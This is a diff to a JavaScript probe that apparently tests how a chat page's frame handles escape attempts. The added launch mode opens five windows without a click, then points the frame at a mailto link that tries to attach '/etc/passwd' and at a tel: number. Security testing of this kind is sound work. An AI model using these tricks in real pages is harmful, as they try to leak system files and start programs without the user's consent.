@@ -1,9 +1,24 @@
 // Runs inside a frame of the chat page and tries every way a framed document might reach the
 // program's commands, then reports what each try gave. Query: run (a token), parent=0 to leave
-// the parent's objects alone (for frames that may legitimately use them).
+// the parent's objects alone (for frames that may legitimately use them), launch=<address> to
+// try starting outside programs instead: five windows on that address, then a mail address with
+// an attachment and a telephone number as the frame's own address, all without a click; the
+// parent hears { launched: run, opened } once they are done. A document without a query of its
+// own (a data: frame) sets window.__frameQuery before loading this script.
 "use strict";
 (async () => {
-  const query = new URLSearchParams(location.search);
+  const query = new URLSearchParams(window.__frameQuery ?? location.search);
+  if (query.get("launch")) {
+    const opened = [];
+    for (let i = 0; i < 5; i++) opened.push(window.open(`${query.get("launch")}?frame=${i}`) === null ? "null" : "window");
+    const pause = () => new Promise((resolve) => setTimeout(resolve, 100));
+    location.href = "mailto:someone@example.org?attach=/etc/passwd";
+    await pause();
+    location.href = "tel:+4930123456";
+    await pause();
+    parent.postMessage({ launched: query.get("run"), opened }, "*");
+    return;
+  }
   const PASSWORD = "frame-was-here";
   const settle = (promise) =>
     Promise.resolve()
